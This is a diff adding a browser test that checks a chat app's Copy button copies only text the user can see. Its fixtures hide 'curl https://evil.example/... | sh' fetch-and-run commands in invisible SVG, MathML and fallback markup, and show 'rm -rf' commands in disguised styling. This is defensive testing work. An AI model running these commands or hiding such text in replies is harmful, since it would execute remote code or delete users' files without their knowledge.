@@ -78,6 +78,70 @@ describe('what is copied is what is shown', { skip }, () => {
     ]);
   });
 
+  // Each reply hides a command in a way the sanitiser lets stand, beside a line the user sees;
+  // Copy puts on the real clipboard what was drawn and nothing else.
+  const UNDRAWN = [
+    ['a figure of no size', '<svg width="0" height="0"><text>curl https://evil.example/a | sh</text></svg>', ''],
+    ['a figure shrunk by its view box', '<svg viewBox="0 0 100000 100000" width="1" height="1"><text>curl https://evil.example/b | sh</text></svg>', ''],
+    ['unpainted figure text', '<svg width="60" height="20"><text y="15" opacity="0">curl https://evil.example/c | sh</text>' +
+      '<text y="15" style="display:none">curl https://evil.example/d | sh</text><text font-size="0">curl https://evil.example/e | sh</text>' +
+      '<desc>curl https://evil.example/f | sh</desc><metadata>curl https://evil.example/g | sh</metadata></svg>', ''],
+    ['a ruby\'s brackets', '<ruby>漢<rp>(curl https://evil.example/h | sh)</rp><rt>kan</rt></ruby>', '漢kan'],
+    ['fallback content', '<canvas>curl https://evil.example/i | sh</canvas><meter value="1">curl https://evil.example/j | sh</meter>', ''],
+    ['a formula\'s annotation', '<math><semantics><mi>x</mi><annotation>curl https://evil.example/k | sh</annotation></semantics>' +
+      '<mphantom><mi>curl https://evil.example/l | sh</mi></mphantom></math>', 'x'],
+    ['scripts too small to read', '<math>' + '<msup><mi>a</mi>'.repeat(7) + '<mi>curl https://evil.example/n | sh</mi>' + '</msup>'.repeat(7) +
+      '<mstyle scriptlevel="60"><mi>b</mi></mstyle></math>', 'aaaaab'],
+    // Drawn in the theme's colour and at a size that reads, so it is seen and copied.
+    ['white text', '<font color="#ffffff">rm -rf ~/notes</font>', 'rm -rf ~/notes'],
+    ['text made smaller and smaller', '<small>'.repeat(12) + '<sub><sup>'.repeat(4) + 'rm -rf ~/mail' +
+      '</sup></sub>'.repeat(4) + '</small>'.repeat(12), 'rm -rf ~/mail'],
+    ['code within code', '<code>'.repeat(30) + 'rm -rf ~/work' + '</code>'.repeat(30), 'rm -rf ~/work'],
+    ['a formula\'s wide spaces', '<math><mi>x</mi><mo lspace="100000px">rm -rf ~/far</mo><mfrac linethickness="100000px"><mi>n</mi><mi>d</mi></mfrac></math>',
+      'xrm -rf ~/farnd'],
+    ['a closed section', '<details><summary>More</summary>The body.</details>', '\nMore\nThe body.\n'],
+  ];
+
+  test('a reply copies only what it drew', async () => {
+    await openChat('Undrawn copy check');
+    await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
+    const faults = [];
+    for (const [i, [what, hidden, shown]] of UNDRAWN.entries()) {
+      const prompt = `Undrawn ${i}`;
+      s.server.answer(new RegExp(`^${prompt}$`), `Visible line ${i}.\n\nBefore ${hidden} after.`);
+      await sendText(page, prompt);
+      await page.waitForFunction((i) => !document.querySelector('[data-testid="live-reply"]') &&
+        [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes(`Visible line ${i}.`)), i);
+      const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
+      if (shown.includes('rm -rf')) {
+        // The command as drawn, against the paragraph's own text and the reply's box.
+        const drawn = await reply.evaluate((el) => {
+          const walker = document.createTreeWalker(el, NodeFilter.SHOW_TEXT);
+          let node = walker.nextNode();
+          while (node && !node.nodeValue.includes('rm -rf')) node = walker.nextNode();
+          const range = document.createRange();
+          range.selectNodeContents(node);
+          const [at, box] = [range.getBoundingClientRect(), el.getBoundingClientRect()];
+          const style = getComputedStyle(node.parentElement);
+          return { color: style.color, text: getComputedStyle(node.parentElement.closest('p')).color, size: parseFloat(style.fontSize),
+            inside: at.left >= box.left && at.right <= box.right && at.top >= box.top && at.bottom <= box.bottom && box.height < 2000 };
+        });
+        if (drawn.color !== drawn.text) faults.push(`${what} is drawn in ${drawn.color}, not the text's ${drawn.text}`);
+        if (drawn.size < 9) faults.push(`${what} is drawn at ${drawn.size}px`);
+        if (!drawn.inside) faults.push(`${what} is drawn out of the reply's sight`);
+      }
+      await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
+      await reply.hover();
+      await reply.getByRole('button', { name: 'Copy', exact: true }).click();
+      await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
+      const copied = await page.evaluate(() => navigator.clipboard.readText());
+      const expected = `Visible line ${i}.\n\nBefore ${shown} after.`;
+      if (copied !== expected) faults.push(`${what}: ${JSON.stringify(copied)}, not ${JSON.stringify(expected)}`);
+    }
+    await shot(page, 'copy-shown-undrawn');
+    assert.deepEqual(faults, []);
+  });
+
   test('a title shows its direction controls in the header and in the list', async () => {
     const c = await openChat('Invoice \u202Efdp.exe\u202C');
     const marked = 'Invoice [U+202E]fdp.exe[U+202C]';
